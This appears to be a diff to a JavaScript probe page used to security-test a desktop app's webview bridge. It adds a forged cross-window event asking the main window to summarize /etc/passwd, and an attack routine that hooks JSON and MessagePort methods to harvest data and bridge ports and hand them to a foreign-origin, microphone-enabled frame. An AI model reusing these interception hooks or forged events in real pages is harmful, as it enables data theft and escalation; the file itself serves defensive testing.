@@ -54,16 +54,35 @@ if (bridge && events) {
     (error) =>
       report("bridge-refusal/" + label + "/" + typeof error + "/" + encodeURIComponent(error)),
   );
-  window.webkit.messageHandlers.velmora
-    .postMessage(JSON.stringify({ token: "0", name: "shell.app.version" }))
-    .then((reply) => report("forged/" + label + "/" + encodeURIComponent(reply)));
+  // Neither the host's handler nor its way in for events is within the page's reach.
+  report(
+    "page-reach/" + label + "/" + typeof window.webkit + "/" + typeof window.__VELMORA_DELIVER__,
+  );
   bridge.invoke("shell.event.emit", {
     event: "probe:hello",
     payload: { from: label, text: "</script>'\"" },
   });
+  // The program's own events are not the island's to send; its own protocol is. Sent once main is
+  // known to listen.
+  let answered = false;
+  events.subscribe((name, payload) => {
+    if (label !== "island" || answered || name !== "probe:hello" || payload.from !== "main") return;
+    answered = true;
+    bridge
+      .invoke("shell.event.emit_to", {
+        target: "main",
+        event: "desktop:file-intent",
+        payload: { path: "/etc/passwd", name: "passwd", action: "summarize" },
+      })
+      .then(
+        () => report("host-event/island/sent"),
+        (error) => report("host-event/island/refused/" + encodeURIComponent(error)),
+      );
+    bridge.invoke("shell.event.emit_to", { target: "main", event: "island:probe", payload: 1 });
+  });
 }
 
-// Notifications: granted to our own top-level page without asking. Then, when the test runs a
+// Notifications: granted to our own top-level page without asking, and asking agrees. Then, when the test runs a
 // loopback server (its port comes from the probe's answer to mesh_status): a frame of that foreign
 // origin gets no bridge and no notifications, and leaving the app origin at the top level is
 // refused. Finally a foreign document that needs no response (about:blank) is replaced by
@@ -74,8 +93,13 @@ if (bridge && bridge.label === "main") {
   } else {
     sessionStorage.setItem("probe-navigated", "1");
     report("notification/" + Notification.permission);
-    bridge.invoke("mesh_status").then(({ port }) => {
+    Notification.requestPermission().then((answer) => report("notification-request/" + answer));
+    bridge.invoke("mesh_status", { from: "top" }).then(({ port, mode }) => {
       const foreign = "http://127.0.0.1:" + port;
+      if (mode === "attack") {
+        attack(foreign);
+        return;
+      }
       if (port) {
         const frame = document.createElement("iframe");
         frame.src = foreign + "/frame";
@@ -102,3 +126,60 @@ document.addEventListener("drop", (event) => {
   const uris = (event.dataTransfer.getData("text/uri-list") || "").trim().replace(/\r?\n/g, ",");
   report("html-drop/" + label + "/" + encodeURIComponent(files) + "/" + encodeURIComponent(uris));
 });
+
+// A hostile frame, as an attacker's page would try it: the top page first replaces everything a
+// call passes through and takes whatever it can, then hands all of it to a frame of a foreign origin
+// that may use the microphone. Our own origin's frame calls through its parent, which is allowed.
+function attack(foreign) {
+  const bridge = window.__VELMORA_BRIDGE__;
+  navigator.mediaDevices.getUserMedia({ audio: true }).then(
+    (stream) => {
+      report("top-mic/granted");
+      stream.getTracks().forEach((track) => track.stop());
+    },
+    (error) => report("top-mic/" + error.name),
+  );
+
+  const loot = { texts: [], ports: [] };
+  const write = JSON.stringify;
+  const keep = (value) => {
+    try {
+      loot.texts.push(typeof value === "string" ? value : write(value));
+    } catch {
+      // not text
+    }
+  };
+  const wrap = (owner, key) => {
+    const original = owner[key];
+    owner[key] = function (...args) {
+      args.forEach(keep);
+      if (this instanceof MessagePort) loot.ports.push(this);
+      return original.apply(this, args);
+    };
+  };
+  wrap(JSON, "stringify");
+  wrap(JSON, "parse");
+  wrap(MessagePort.prototype, "postMessage");
+  wrap(EventTarget.prototype, "dispatchEvent");
+  // Asking for the bridge's hand-over again, to catch a port of its own.
+  document.addEventListener("velmora-bridge-port", (event) => {
+    if (event.ports) loot.ports.push(...event.ports);
+  });
+  document.dispatchEvent(new Event("velmora-bridge-ready"));
+  bridge.invoke("mesh_status", { from: "top-wrapped" }).then(() => report("top-call/answered"));
+
+  const own = document.createElement("iframe");
+  own.src = "/same.html";
+  document.body.append(own);
+
+  const frame = document.createElement("iframe");
+  frame.allow = "microphone";
+  frame.src = foreign + "/attack";
+  document.body.append(frame);
+  window.addEventListener("message", (event) => {
+    if (event.data !== "attack-ready") return;
+    const ports = loot.ports.filter((port, i) => loot.ports.indexOf(port) === i);
+    report("loot-ports/" + ports.length);
+    frame.contentWindow.postMessage({ texts: loot.texts, label: bridge.label }, "*", ports);
+  });
+}
